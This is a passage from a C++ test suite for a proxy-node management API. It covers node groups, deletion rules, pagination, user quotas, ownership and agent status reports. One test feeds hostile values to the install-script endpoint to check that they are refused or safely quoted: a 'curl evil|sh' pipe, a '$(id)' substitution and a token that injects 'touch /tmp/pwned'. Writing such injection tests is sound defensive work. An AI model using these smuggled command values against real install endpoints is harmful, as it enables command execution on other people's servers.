  // shows up in the comparison.
  const auto outcome = [&](const std::string& sid, const std::string& group) {
    application::node::UpdateNodeCommand cmd;
    cmd.SID = sid;
    cmd.GroupSID = group;
    const auto failure = shared::errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
    if (!failure) return std::string("ok");
    const auto app = shared::errors::GetAppError(failure);
    return app ? std::to_string(app->Code()) + " " + app->Message() : "plain";
  };
  EXPECT_EQ(outcome(admin_node, "rg_forward"),
            "400 forward plan resource groups cannot bind node agents, only node and hybrid plans support this");
  EXPECT_EQ(outcome(admin_node, "rg_missing"), "404 resource group not found");
  // The group would accept a node, so the refusal comes from the owner alone.
  EXPECT_EQ(outcome(user_node, "rg_nodes"), "400 user-owned nodes cannot be added to resource groups");
  EXPECT_TRUE(Load(user_node)->GroupIDs().empty());
  EXPECT_EQ(outcome(admin_node, "rg_nodes"), "ok");
  // The row keeps the group's numeric id, 11, and not the public one that was passed in.
  EXPECT_EQ(Load(admin_node)->GroupIDs(), std::vector<std::uint64_t>{11});

  application::node::GetNodeUseCase get(
      router_->nodes->NodeRepo, std::make_shared<application::node::NodeViewEnricher>(
                                    groups, std::make_shared<NoLiveStatus>(), std::make_shared<NoRelease>(), log_));
  // The view has to turn 11 back into "rg_nodes"; the enricher does so through the same fake
  // directory.
  EXPECT_EQ(get.Execute(shared::Context::Background(), {admin_node}).GroupIDs, std::vector<std::string>{"rg_nodes"});
  // A given but empty group id means leaving the group. In the other update commands the field is
  // not set, which leaves membership alone.
  EXPECT_EQ(outcome(admin_node, ""), "ok");
  EXPECT_TRUE(Load(admin_node)->GroupIDs().empty());
}

TEST_F(NodesAPITest, DeletionAnswers204AndIsRefusedWhileEnabledRulesTargetTheNode) {
  const std::string sid = AdminNode(Shadowsocks("Rome"));
  const std::uint64_t id = Load(sid)->ID();
  // Writes the row directly, so a rule can be given any status without going through the rule
  // routes.
  const auto rule = [&](const std::string& rule_sid, int port, const std::string& status) {
    Exec(
        "INSERT INTO forward_rules (sid, agent_id, name, listen_port, target_node_id, status, created_at, updated_at) "
        "VALUES ('" +
        rule_sid + "', 1, 'r', " + std::to_string(port) + ", " + std::to_string(id) + ", '" + status +
        "', NOW(6), NOW(6))");
  };
  rule("fr_aaaaaaaaaaaa", 10001, "enabled");
  rule("fr_bbbbbbbbbbbb", 10002, "enabled");
  rule("fr_cccccccccccc", 10003, "disabled");
  auto r = As(admin_, "DELETE", "/nodes/" + sid);
  // Three rules target the node, but the disabled one does not count.
  EXPECT_EQ(r.body, Refusal("conflict", "cannot delete node: 2 forward rule(s) use this node as target"));

  // The rules still name the node; being disabled is enough to let it go.
  Exec("UPDATE forward_rules SET status = 'disabled'");
  r = As(admin_, "DELETE", "/nodes/" + sid);
  EXPECT_EQ(r.status, 204);
  EXPECT_EQ(r.body, "");
  r = As(admin_, "GET", "/nodes/" + sid);
  EXPECT_EQ(r.body, Refusal("not_found", "node not found"));
  // A second deletion finds no node and says so; it does not repeat the 204.
  r = As(admin_, "DELETE", "/nodes/" + sid);
  EXPECT_EQ(r.status, 404);
}

TEST_F(NodesAPITest, AStoreFailureAnswers500NotNotFound) {
  const std::string sid = AdminNode(Shadowsocks("Lisbon"));
  // With the table gone under this name, its queries fail outright instead of finding no row. That
  // is the difference the answers have to keep.
  Exec("RENAME TABLE nodes TO nodes_away");
  const auto update = As(admin_, "PUT", "/nodes/" + sid, R"({"name":"Lisbon 2"})");
  const auto get = As(admin_, "GET", "/nodes/" + sid);
  // The node is not this user's, yet the answer is 500 and not a refusal: whose node it is cannot
  // be known while the store fails.
  const auto owner = As(user_, "GET", "/user/nodes/" + sid);
  // The table gets its name back before the answers are judged, so nothing that follows runs
  // without it.
  Exec("RENAME TABLE nodes_away TO nodes");
  EXPECT_EQ(update.status, 500) << update.body;
  EXPECT_EQ(get.status, 500) << get.body;
  EXPECT_EQ(owner.status, 500) << owner.body;
}

TEST_F(NodesAPITest, AdministratorListPagesAndFiltersOwners) {
  for (int i = 0; i < 3; ++i) AdminNode(Shadowsocks("Admin " + std::to_string(i), "10.0.0." + std::to_string(i)));
  GiveSubscription(user_, "node", std::nullopt);
  UserNode(user_, "Mine");

  // Values out of range are replaced, not refused: page 0 becomes 1, and a size of 500 falls back
  // to 20 instead of being cut to some maximum.
  auto r = As(admin_, "GET", "/nodes?page=0&page_size=500");
  ASSERT_EQ(r.status, 200) << r.body;
  json d = Body(r)["data"];
  // The owner's node is not counted unless the request asks for it.
  EXPECT_EQ(d["total"], 3);
  EXPECT_EQ(d["page"], 1);
  EXPECT_EQ(d["page_size"], 20);
  const json& first = d["items"][0];
  EXPECT_EQ(first["protocol"], "shadowsocks");
  EXPECT_FALSE(first.contains("APIToken"));
  EXPECT_FALSE(first.contains("api_token"));
  for (const char* q : {"yes", "1", "true"}) {
    r = As(admin_, "GET", std::string("/nodes?include_user_nodes=") + q);
    // "yes" is not understood and counts as not asking, which gives 3; "1" and "true" add the
    // owner's node and give 4.
    EXPECT_EQ(Body(r)["data"]["total"], std::string(q) == "yes" ? 3 : 4) << q;
  }
  // Three nodes at two a page leave one for the second page.
  r = As(admin_, "GET", "/nodes?page=2&page_size=2");
  EXPECT_EQ(Body(r)["data"]["items"].size(), 1u);
  // The check for administrators answers with a plain text under "error", where the use cases'
  // refusals have an object with type and message.
  EXPECT_EQ(As(user_, "GET", "/nodes").body, R"({"error":"admin access required"})");
}

// A page reads its nodes' protocol settings per protocol in one go and puts
// them back by node id: every listed view must be the node's own, exactly as
// its single read shows it. Two nodes of each protocol with settings of
// their own, interleaved, plus owners' nodes, so a setting that lands on
// the wrong node or a key of another protocol shows.
TEST_F(NodesAPITest, AListedPageShowsEveryNodeAsItsOwnRead) {
  // Keys that take one of a fixed set of values. The second round must leave them alone, as "ws2"
  // would be refused by the body.
  const std::set<std::string> kChoices{"transport_protocol", "vless_transport_type", "vless_security",
                                       "vmess_transport_type", "tuic_udp_relay_mode"};
  const std::vector<std::pair<std::string, json>> protocols{
      {"shadowsocks", {{"encryption_method", "chacha20-ietf-poly1305"}}},
      {"trojan", {{"transport_protocol", "ws"}, {"host", "cdn.example"}, {"path", "/t"}, {"sni", "t.example"}}},
      {"vless",
       {{"vless_transport_type", "grpc"},
        {"vless_security", "tls"},
        {"vless_service_name", "svc"},
        {"vless_sni", "v"}}},
      {"vmess",
       {{"vmess_transport_type", "ws"}, {"vmess_host", "m.example"}, {"vmess_path", "/m"}, {"vmess_tls", true}}},
      {"hysteria2", {{"hysteria2_up_mbps", 100}, {"hysteria2_down_mbps", 200}, {"hysteria2_sni", "h.example"}}},
      {"tuic", {{"tuic_udp_relay_mode", "quic"}, {"tuic_alpn", "h3"}, {"tuic_sni", "q.example"}}},
  };
  // Rounds are the outer loop, so the two nodes of a protocol are not neighbours: all six
  // protocols are created once and then all six again.
  for (int round = 0; round < 2; ++round) {
    for (std::size_t p = 0; p < protocols.size(); ++p) {
      const std::string name = protocols[p].first + " " + std::to_string(round);
      json body{{"name", name},
                {"server_address", "10.9." + std::to_string(round) + "." + std::to_string(p)},
                {"agent_port", 9000 + p},
                {"protocol", protocols[p].first},
                {"region", "r" + std::to_string(p)},
                {"sort_order", round * 10 + static_cast<int>(p)}};
      // The second node of a protocol differs in every free text and number
      // it carries.
      for (const auto& [key, value] : protocols[p].second.items()) {
        // The first round keeps the value as it is. In the second, 100 becomes 101 and "/t"
        // becomes "/t2", while a boolean stays the same.
        body[key] = value;
        if (round == 0) continue;
        if (value.is_number()) body[key] = value.get<int>() + 1;
        if (value.is_string() && !kChoices.contains(key)) body[key] = value.get<std::string>() + "2";
      }
      // The encryption method is not among kChoices, so the loop has just added a "2" to it and
      // made it no method at all. A valid one takes its place before the body is sent.
      if (protocols[p].first == "shadowsocks" && round == 1) body["encryption_method"] = "aes-128-gcm";
      AdminNode(body);
    }
  }
  GiveSubscription(user_, "node", std::nullopt);
  UserNode(user_, "Owned 1", "5.6.7.8");
  UserNode(user_, "Owned 2", "5.6.7.9");

  const auto r = As(admin_, "GET", "/nodes?page_size=100&include_user_nodes=true");
  ASSERT_EQ(r.status, 200) << r.body;
  const json items = Body(r)["data"]["items"];
  // Six protocols in two rounds make twelve, and the owner's two make fourteen. All fit on one
  // page of 100, so no node escapes the comparison.
  ASSERT_EQ(items.size(), 14u);
  std::set<std::string> seen_protocols;
  // Taken by value, because a key is erased from the copy below while `items` is used again
  // afterwards.
  for (json listed : items) {
    const std::string sid = listed["id"];
    const auto one = As(admin_, "GET", "/nodes/" + sid);
    ASSERT_EQ(one.status, 200) << one.body;
    json single = Body(one)["data"];
    // The update flag is the list's own; nothing else may differ.
    listed.erase("has_update");
    single.erase("has_update");
    EXPECT_EQ(listed, single) << sid;
    seen_protocols.insert(listed["protocol"].get<std::string>());
  }
  // Guards the comparison itself: it would also hold for a page that lacked one of the protocols.
  EXPECT_EQ(seen_protocols.size(), protocols.size());
  // And the settings are the ones each node was created with.
  const auto named = [&](const std::string& name) {
    // Searches by the name given at creation; a name that is not on the page gives a null value.
    for (const auto& item : items) {
      if (item["name"] == name) return item;
    }
    return json();
  };
  // List and single read could be wrong in the same way and still agree, so a few values are
  // compared with what was sent.
  EXPECT_EQ(named("trojan 1")["host"], "cdn.example2");
  EXPECT_EQ(named("vmess 0")["vmess_path"], "/m");
  EXPECT_EQ(named("tuic 1")["tuic_sni"], "q.example2");
  EXPECT_EQ(named("shadowsocks 1")["encryption_method"], "aes-128-gcm");
  // A key of another protocol must be absent, not empty.
  EXPECT_FALSE(named("hysteria2 0").contains("tuic_sni"));
}

TEST_F(NodesAPITest, UserNodeQuotaCountsOnlySubscriptionsUsableNow) {
  const json body{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}};
  auto r = As(user_, "POST", "/user/nodes", body.dump());
  EXPECT_EQ(r.body, Refusal("forbidden", "no active subscription found"));

  // A forward plan grants no nodes.
  GiveSubscription(user_, "forward", std::nullopt);
  // A usable subscription exists now, so the refusal changes from finding none to finding none
  // that allows nodes.
  r = As(user_, "POST", "/user/nodes", body.dump());
  EXPECT_EQ(r.body, Refusal("forbidden", "your subscription does not allow creating nodes"));

  // The forward subscription stays beside this one; it must neither block the creation nor lift
  // the limit.
  GiveSubscription(user_, "node", 1);
  UserNode(user_, "First");
  // The first node has used up the limit of 1.
  r = As(user_, "POST", "/user/nodes", body.dump());
  EXPECT_EQ(r.body, Refusal("forbidden", "you have reached your node limit"));
  r = As(user_, "GET", "/user/nodes/usage");
  EXPECT_EQ(Body(r)["data"], (json{{"node_count", 1}, {"node_limit", 1}}));

  // Still "active" in the table, but its period is over: it grants nothing.
  Exec("UPDATE subscriptions SET end_date = '2001-01-01 00:00:00'");
  r = As(user_, "POST", "/user/nodes", body.dump());
  EXPECT_EQ(r.body, Refusal("forbidden", "no active subscription found"));
  r = As(user_, "GET", "/user/nodes/usage");
  // The node stays and is still counted, but with no usable subscription left the limit is 0.
  EXPECT_EQ(Body(r)["data"], (json{{"node_count", 1}, {"node_limit", 0}}));
}

TEST_F(NodesAPITest, UsersReachOnlyTheirOwnNodes) {
  GiveSubscription(user_, "node", std::nullopt);
  const SignedIn other = NewAccount("other@example.com", "Ot Her");
  // The other user could create nodes as well, so the refusals below come from ownership and not
  // from a lacking subscription.
  GiveSubscription(other, "node", std::nullopt);
  const std::string mine = UserNode(user_, "Mine");
  const std::string admin_node = AdminNode(Shadowsocks("Admin"));

  for (const std::string& path : {"/user/nodes/" + mine, "/user/nodes/" + mine + "/install-script"}) {
    // A node that exists but belongs to someone else is answered with "forbidden"; an unknown one
    // further down gives "not_found".
    EXPECT_EQ(As(other, "GET", path).body, Refusal("forbidden", "access denied to this node")) << path;
  }
  EXPECT_EQ(As(other, "DELETE", "/user/nodes/" + mine).status, 403);
  // A node made by the administrator belongs to no user, so it is closed to this one too.
  EXPECT_EQ(As(user_, "GET", "/user/nodes/" + admin_node).body, Refusal("forbidden", "access denied to this node"));
  EXPECT_EQ(As(user_, "GET", "/user/nodes/abc_123").body, Refusal("validation_error", "invalid node ID format"));
  EXPECT_EQ(As(user_, "GET", "/user/nodes/node_zzzzzzzzzzzz").body, Refusal("not_found", "node not found"));
  // Administrators pass the check and meet the owner rule of the use case.
  EXPECT_EQ(As(admin_, "GET", "/user/nodes/" + mine).body, Refusal("forbidden", "access denied to this node"));
  // A user's malformed id is stopped by the ownership check with the shorter text. An
  // administrator passes that check, so the same id is refused one step later with the longer one.
  EXPECT_EQ(As(admin_, "GET", "/user/nodes/abc_123").body,
            Refusal("validation_error", "invalid node ID format, expected node_xxxxx"));

  // Names are unique over all nodes, as the store holds them: the refusal
  // names only the caller's own input.
  const auto r =
      As(other, "POST", "/user/nodes", json{{"name", "Mine"}, {"agent_port", 443}, {"protocol", "trojan"}}.dump());
  EXPECT_EQ(r.body, Refusal("conflict", "node with this name already exists", "Mine"));

  const auto view = As(user_, "GET", "/user/nodes/" + mine);
  ASSERT_EQ(view.status, 200) << view.body;
  const json v = Body(view)["data"];
  EXPECT_EQ(v["id"], mine);
  // The owner's view has fewer keys than the administrator's; these must be left out, not sent
  // empty.
  for (const char* hidden : {"version", "sort_order", "region", "tags", "has_update", "encryption_method"}) {
    EXPECT_FALSE(v.contains(hidden)) << hidden;
  }
  EXPECT_EQ(As(user_, "DELETE", "/user/nodes/" + mine).status, 204);
}

TEST_F(NodesAPITest, OwnerUpdateChecksAddressesAndAnnouncesLikeTheAdministrators) {
  GiveSubscription(user_, "node", std::nullopt);
  const std::string a = UserNode(user_, "Node A", "5.6.7.8");
  const std::string b = UserNode(user_, "Node B", "6.6.6.6");

  // Both nodes use port 443, so the trimmed address makes this the same endpoint as the first
  // node's.
  auto r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":" 5.6.7.8 "})");
  EXPECT_EQ(r.status, 409) << r.body;
  r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":"no spaces allowed"})");
  EXPECT_EQ(r.body, Refusal("validation_error", "invalid server address: no spaces allowed"));
  r = As(user_, "PUT", "/user/nodes/" + b, R"({"server_address":"7.7.7.7","name":"B2"})");
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_EQ(Body(r)["data"]["server_address"], "7.7.7.7");
  const std::uint64_t id = Load(b)->ID();
  // Two refused changes went before this one, so a single entry in each list shows that just the
  // accepted change was announced.
  EXPECT_EQ(agents_->AddressChanges(), std::vector<std::uint64_t>{id});
  EXPECT_EQ(agents_->ConfigPushes(), std::vector<std::uint64_t>{id});

  const auto regen = As(user_, "POST", "/user/nodes/" + a + "/regenerate-token");
  ASSERT_EQ(regen.status, 200) << regen.body;
  // The owner's route names the token as the creation does, "APIToken", where the administrator's
  // regeneration calls it "token".
  const std::string token = Body(regen)["data"]["APIToken"];
  EXPECT_EQ(Body(regen)["data"]["NodeSID"], a);
  EXPECT_TRUE(Load(a)->VerifyAPIToken(token));
}

// The install command is pasted into a root shell: hostile query values
// are refused or reach the shell as one literal word each.
TEST_F(NodesAPITest, InstallCommandsRefuseOrQuoteHostileValues) {
  const std::string sid = AdminNode(Shadowsocks("Madrid"));
  // A raw ";" ends the query pair before it reaches the handler.
  const auto dropped = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=https://x;curl%20evil|sh");
  EXPECT_EQ(dropped.body.find("evil"), std::string::npos) << dropped.body;
  // Percent-encoded, so these reach the handler decoded: %3B is a semicolon, %7C a pipe, %0A a
  // line break and %20 a space. The others have a foreign scheme, a command substitution or no
  // host.
  for (const char* url :
       {"https://x%3Bcurl%20evil%7Csh", "https://x%0Arm", "ftp://x", "https://x$(id)", "https://", "https://a%20b"}) {
    const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?api_url=" + url);
    EXPECT_EQ(r.body,
              Refusal("validation_error", "API URL must be an http(s) URL without white space or shell metacharacters"))
        << url;
  }
  // Decodes to x';touch /tmp/pwned;' with a quote that would end the shell's word early if it were
  // copied as it is.
  const auto r = As(admin_, "GET", "/nodes/" + sid + "/install-script?token=x%27%3Btouch%20%2Ftmp%2Fpwned%3B%27");
  ASSERT_EQ(r.status, 200) << r.body;
  const json d = Body(r)["data"];
  EXPECT_EQ(d["token"], "x';touch /tmp/pwned;'");
  // A single quote inside a value becomes '\'' : close the word, add an escaped quote, open it
  // again. The token's last quote is written that way and followed by the closing one, hence the
  // three quotes in a row at the end. The shell puts the whole back together as one word.
  EXPECT_EQ(d["install_command"],
            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
            "--api-url 'https://api.example.com' --node '" +
                sid + ":x'\\'';touch /tmp/pwned;'\\'''");
  EXPECT_EQ(d["uninstall_command"],
            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
            "uninstall");
}

// The administrator's node views carry what each node's agent last reported
// (the status hash its reports write) and whether a newer agent release is
// out (the release lookup, here a loopback GitHub); being online still
// follows the node's last contact.
class NodesLiveStatusTest : public NodesAPITest {
 protected:
  // Calls the base version first to keep its settings. The release is published before the server
  // can ask for it.
  void Configure() override {
    NodesAPITest::Configure();
    github_.Release("v1.5.0", {"videdu-linux-amd64"});
    cfg_.AgentRelease.GitHubAPIURL = github_.BaseURL();
    // The status hashes are keyed by node ids every test's nodes share.
    cfg_.Redis = ScratchRedisConfig();
  }

  struct Created {
    std::uint64_t id;
    std::string sid;
    std::string token;
  };
  // Unlike AdminNode this keeps the token, because the agent's reports need it and it is taken
  // from the creation answer.
  Created Create(const std::string& name, const std::string& address) {
    const auto r = As(admin_, "POST", "/nodes", Shadowsocks(name, address).dump());
    EXPECT_EQ(r.status, 201) << r.body;
    const json d = Body(r)["data"];
    const std::uint64_t id = d["NodeID"];
    return {id, Store().GetByID(shared::Context::Background(), id)->SID(), d["APIToken"]};
  }
  // A status report of the node's agent over its REST interface.
  void Report(const Created& node, const json& status) {
    // Signed in with the node's own token in a header, not with an account, as an agent would be.
    // An accepted report also counts as a contact, which puts the node online.
    const auto r = SendRequest(server_->Port(), "PUT", "/agents/" + node.sid + "/status", status.dump(),
                               {{"X-Node-Token", node.token}, {"Content-Type", "application/json"}});
    ASSERT_EQ(r.status, 200) << r.body;
  }
  // Goes through the list because the update flag is worked out there. A node that is not on the
  // page gives a null value.
  json Listed(const Created& node) {
    const auto r = As(admin_, "GET", "/nodes?page_size=100");
    EXPECT_EQ(r.status, 200) << r.body;
    const json listed = Body(r);
    for (const auto& item : listed["data"]["items"]) {
      if (item["id"] == node.sid) return item;
    }
    return json();
  }

  FakeGitHub github_;
};

TEST_F(NodesLiveStatusTest, ViewsCarryTheReportedStatusAndTheUpdateFlag) {
  // One agent behind the release, one level with it, and one node whose agent never reports.
  const auto old_agent = Create("Old agent", "10.1.0.1");
  const auto current = Create("Current agent", "10.1.0.2");
  const auto silent = Create("Silent", "10.1.0.3");
  Report(old_agent, {{"cpu_percent", 12.5}, {"agent_version", "v1.4.0"}, {"platform", "linux"}, {"arch", "amd64"}});
  Report(current, {{"agent_version", "1.5.0"}, {"platform", "linux"}, {"arch", "arm64"}});

  json old_view = Listed(old_agent);
  ASSERT_TRUE(old_view.contains("system_status")) << old_view;
  EXPECT_EQ(old_view["system_status"]["cpu_percent"], 12.5);
  // The status keeps the version as it was reported, with its v, while the view's own
  // agent_version below shows it without.
  EXPECT_EQ(old_view["system_status"]["agent_version"], "v1.4.0");
  EXPECT_GT(old_view["system_status"]["updated_at"].get<std::int64_t>(), 0);
  EXPECT_FALSE(old_view["system_status"].contains("hostname")) << "an empty text is left out";
  EXPECT_EQ(old_view["agent_version"], "1.4.0");
  EXPECT_EQ(old_view["platform"], "linux");
  EXPECT_EQ(old_view["arch"], "amd64");
  EXPECT_EQ(old_view["has_update"], true);
  EXPECT_EQ(old_view["is_online"], true) << "the report was a contact";

  const json current_view = Listed(current);
  EXPECT_EQ(current_view["agent_version"], "1.5.0");
  EXPECT_EQ(current_view["arch"], "arm64");
  // The reported "1.5.0" equals the release tag "v1.5.0" once the v is set aside. That the release
  // has no arm64 asset does not matter to the flag.
  EXPECT_EQ(current_view["has_update"], false);

  // A node whose agent never reported: no status; an unknown version is
  // one to update.
  const json silent_view = Listed(silent);
  EXPECT_FALSE(silent_view.contains("system_status")) << silent_view;
  EXPECT_FALSE(silent_view.contains("agent_version"));
  EXPECT_EQ(silent_view["has_update"], true);
  EXPECT_EQ(silent_view["is_online"], false);

  // Online follows the last contact, whatever status is still stored.
  Exec("UPDATE nodes SET last_seen_at = DATE_SUB(NOW(3), INTERVAL 10 MINUTE) WHERE id = " +
       std::to_string(old_agent.id));
  // Ten minutes without contact are enough to count as offline, while the stored status is still
  // shown.
  old_view = Listed(old_agent);
  EXPECT_EQ(old_view["is_online"], false);
  EXPECT_TRUE(old_view.contains("system_status"));

  // One node's view carries its status too; the update flag is the list's.
  const json one = Body(As(admin_, "GET", "/nodes/" + old_agent.sid))["data"];
  EXPECT_EQ(one["system_status"]["cpu_percent"], 12.5);
  EXPECT_EQ(one["agent_version"], "1.4.0");
  // The list gave true for this same node; the single view does not compare versions and leaves
  // the flag false.
  EXPECT_EQ(one["has_update"], false);
  // Four lists and one single read were made by now, so the lists after the first were answered
  // from the cached release.
  EXPECT_EQ(github_.release_requests.load(), 1) << "one release lookup for the list, cached after";
}

}  // namespace
}  // namespace tavok::testing
